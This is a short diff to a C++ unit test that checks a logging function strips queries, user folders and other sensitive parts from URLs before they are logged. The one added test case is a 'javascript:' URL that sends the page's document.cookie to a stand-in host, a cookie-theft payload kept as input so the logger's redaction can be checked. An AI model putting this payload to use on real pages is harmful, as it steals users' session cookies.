@@ -246,6 +246,7 @@ TEST(LoggedAddress, KeepsNeitherQueriesNorUsersNorTheHomeFolder)
         {"https://m.tv.example/", "https://m.tv.example/"},
         {"file:///home/fan/Library/Caches/page.html", "page.html"},
         {"data:text/html;charset=UTF-8,%3Cp%3Esecret", "data:"},
+        {"javascript:fetch('http://x.example/?'+document.cookie)", "javascript:"},
     };
     for (const auto& [address, logged] : cases)
         EXPECT_EQ(platform::loggedAddress(QUrl(QString::fromUtf8(address))), QString::fromUtf8(logged)) << address;
